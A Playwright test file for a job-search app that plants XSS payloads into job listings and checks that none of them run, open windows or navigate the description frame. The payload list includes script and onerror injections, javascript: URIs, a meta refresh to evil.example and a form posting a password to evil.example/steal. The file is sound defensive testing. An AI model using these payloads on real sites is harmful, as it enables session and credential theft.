import type { BrowserContext, Page } from '@playwright/test';

import { SANDBOX_AUTHORIZATION } from '../app/modules/service/buildDefaults';
import { expect, injectFault, REST_PREFIX, sandboxUrl, test } from './support/sandbox';

// Each payload marks the app's window (`pwned`), opens a window, alerts, or moves its frame away if it runs.
const PAYLOADS = [
  '<script>top.pwned = 1; alert(1)</script>',
  '<img src=x onerror="top.pwned = 1; alert(1)">',
  '<a href="javascript:top.pwned=1">Apply here</a>',
  '<iframe src="javascript:top.pwned=1"></iframe>',
  '<iframe srcdoc="<script>top.pwned=1</script>"></iframe>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<form action="https://evil.example/steal" method="post"><input name="pwd" value="x"><button>Send</button></form>',
  '<svg onload="top.pwned=1"><script>top.pwned=1</script></svg>',
  '<object data="javascript:top.pwned=1"></object>',
];
// The browser checks the planted handlers against the page's policy as the sanitizer parses them, even in
// its detached document, and reports them refused: that report is expected here, and nothing else.
test.use({
  expectedPolicyReports: [/^Executing inline event handler violates the following Content Security/],
});

/**
 * The whole string has to show letter for letter. Parsed as markup, the tag would become an image
 * and only "Night Nurse" would be left as text.
 */
const TITLE = '<img src=x onerror="top.pwned=1">Night Nurse';
/**
 * Plain content stands on both sides of the payloads: the first paragraph proves that the
 * description was drawn, the closing link that what follows the payloads survived.
 */
const DESCRIPTION = `<p>Planted duties.</p>${PAYLOADS.join('')}<p><a href="https://jobs.example/more">More about the role</a></p>`;

/**
 * The session token arrives in a response header of the auth call and goes back as a request
 * header on the two reads. The list must hold at least one job, because the detail path is built
 * from the first one's id.
 */
async function firstJob() {
  const base = sandboxUrl() + REST_PREFIX.US;
  const auth = await fetch(base + 'auth', { headers: { Authorization: SANDBOX_AUTHORIZATION } });
  const headers = { token: auth.headers.get('token') ?? '', portalID: '1' };
  const [job] = (await (await fetch(base + 'job/listall', { headers })).json()) as Record<string, unknown>[];
  const detail = (await (
    await fetch(base + `job/getdetailbyjobid/${String(job.id)}`, { headers })
  ).json()) as {
    job: Record<string, unknown>;
  };
  return { job, detail };
}

/** Plants the payloads into the first job of the list and its detail, with this description. */
async function plantJob(description = DESCRIPTION): Promise<void> {
  const { job, detail } = await firstJob();
  const planted = { title: TITLE, company: PAYLOADS[1], location: PAYLOADS[0], city: PAYLOADS[2] };
  await injectFault({ path: 'job/listall', status: 200, body: JSON.stringify([{ ...job, ...planted }]) });
  await injectFault({
    path: `job/getdetailbyjobid/${String(job.id)}`,
    status: 200,
    count: 3,
    body: JSON.stringify({ ...detail, job: { ...detail.job, ...planted, jobDescription: description } }),
  });
}

/** Fails the journey on any alert, window or navigation away from the app's page and its frames. */
function watchEscapes(context: BrowserContext, page: Page) {
  const escapes: string[] = [];
  // Once a dialog listener exists, Playwright leaves closing to it; without the dismiss an alert
  // would block the page and the test would hang instead of reporting it.
  page.on('dialog', (dialog) => {
    escapes.push(`dialog: ${dialog.message()}`);
    void dialog.dismiss();
  });
  context.on('page', (opened) => escapes.push(`window: ${opened.url()}`));
  page.on('framenavigated', (frame) => {
    const url = frame.url();
    // The description frame itself loads as about:srcdoc, so about: addresses are expected and
    // only other ones count.
    if (frame !== page.mainFrame() && !url.startsWith('about:')) escapes.push(`frame: ${url}`);
  });
  // The array is live: the listeners keep adding to it, and the tests compare it after their last
  // wait.
  return escapes;
}

/**
 * Gives the Frame itself, which evaluate and title need and a frame locator does not offer;
 * undefined while no description is shown.
 */
const descriptionFrame = (page: Page) =>
  page.frames().find((frame) => frame !== page.mainFrame() && frame.url().startsWith('about:srcdoc'));

test('planted titles, companies, locations and descriptions run nothing, open nothing and show as text', async ({
  page,
  context,
}) => {
  const escapes = watchEscapes(context, page);
  await plantJob();
  await page.goto('/');
  await page.getByRole('button', { name: 'Search For Jobs' }).click({ timeout: 15_000 });
  await expect(page.getByTestId('job-row-title').first()).toHaveText(TITLE);
  await page.getByTestId('job-row').first().click();
  await expect(page.getByText('Job Details', { exact: true })).toBeVisible();
  await expect(page.getByText(TITLE, { exact: true })).toBeVisible();
  const frame = page.frameLocator('iframe');
  await expect(frame.getByText('Planted duties.')).toBeVisible();
  // Long enough for a refresh, the late height reports and any handler to have run.
  await page.waitForTimeout(1_500);
  // The search stays below the wrapper, since the frame's document carries a height script of its
  // own that would otherwise be counted.
  const shown = frame.locator('#height-wrapper > div').first();
  await expect(shown.locator('script, iframe, form, meta, object, [onerror], [onload]')).toHaveCount(0);
  await expect(frame.getByRole('link', { name: 'More about the role' })).toBeVisible();
  // The payloads write to top, which is the app's window even from inside the frame, so the mark
  // is read there.
  expect(await page.evaluate(() => (window as { pwned?: number }).pwned)).toBeUndefined();
  // The height script is one of the page's own: it still sizes the frame.
  expect(await descriptionFrame(page)?.title()).toMatch(/^[1-9]\d*$/);
  expect(escapes).toEqual([]);
});

test('a link message from the frame opens nothing without a tap, and a tapped link opens outside', async ({
  page,
  context,
}) => {
  // Answers the link without the network. The route sits on the context because the tapped link
  // opens in a new page, which a route on this page would not cover.
  await context.route('https://jobs.example/**', (route) => route.fulfill({ body: 'more' }));
  const escapes = watchEscapes(context, page);
  await plantJob();
  await page.goto('/');
  await page.getByRole('button', { name: 'Search For Jobs' }).click({ timeout: 15_000 });
  await page.getByTestId('job-row').first().click();
  await expect(page.frameLocator('iframe').getByText('Planted duties.')).toBeVisible();

  // A script that got into the frame: it posts the bridge's link message with no tap behind it.
  const frame = descriptionFrame(page);
  await frame?.evaluate(() => {
    window.parent.postMessage(
      { __appWebView: true, kind: 'request', url: 'https://jobs.example/untapped' },
      '*',
    );
    // A scripted click is the second attempt without a tap.
    document.querySelector('a')?.click();
  });
  // The comparison below does not retry, so a window that opens late needs this time to be
  // recorded.
  await page.waitForTimeout(500);
  expect(escapes).toEqual([]);

  // The wait starts before the click; a window opened in between would be missed.
  const opened = context.waitForEvent('page');
  await page.frameLocator('iframe').getByRole('link', { name: 'More about the role' }).click();
  expect((await opened).url()).toBe('https://jobs.example/more');
  await expect(page.getByText('Job Details', { exact: true })).toBeVisible();
  // The description is still in its frame, so the link did not load in its place.
  expect(descriptionFrame(page)).toBeDefined();
});

test('a fragment link moves within the description and a relative link leads nowhere', async ({
  page,
  context,
}) => {
  await context.route('https://jobs.example/**', (route) => route.fulfill({ body: 'more' }));
  const escapes = watchEscapes(context, page);
  await plantJob(
    '<p>Planted duties.</p><p><a href="#pay">Jump to pay</a> <a href="#">Back to top</a> ' +
      '<a href="apply.html">Application form</a> <a href="/candidates/jobs">All jobs</a> ' +
      '<a href="https://jobs.example/more">More about the role</a></p><h3 id="pay">Pay</h3>',
  );
  await page.goto('/');
  await page.getByRole('button', { name: 'Search For Jobs' }).click({ timeout: 15_000 });
  await page.getByTestId('job-row').first().click();
  const frame = page.frameLocator('iframe');
  await expect(frame.getByText('Planted duties.')).toBeVisible();

  await frame.getByRole('link', { name: 'Jump to pay' }).click();
  await expect.poll(() => descriptionFrame(page)?.url()).toBe('about:srcdoc#pay');
  await frame.getByRole('link', { name: 'Back to top' }).click();
  await expect.poll(() => descriptionFrame(page)?.url()).toBe('about:srcdoc#');
  await frame.getByRole('link', { name: 'Application form' }).click();
  await frame.getByRole('link', { name: 'All jobs' }).click();
  // The frame's link messages are handled in order: once the web link has opened, the others were seen.
  const opened = context.waitForEvent('page');
  await frame.getByRole('link', { name: 'More about the role' }).click();
  expect((await opened).url()).toBe('https://jobs.example/more');

  expect(escapes).toEqual(['window: https://jobs.example/more']);
  await expect(frame.getByText('Planted duties.')).toBeVisible();
  // The app's own page never loaded inside the frame.
  await expect(frame.locator('#root')).toHaveCount(0);
  await expect(page.getByText('Job Details', { exact: true })).toBeVisible();
});
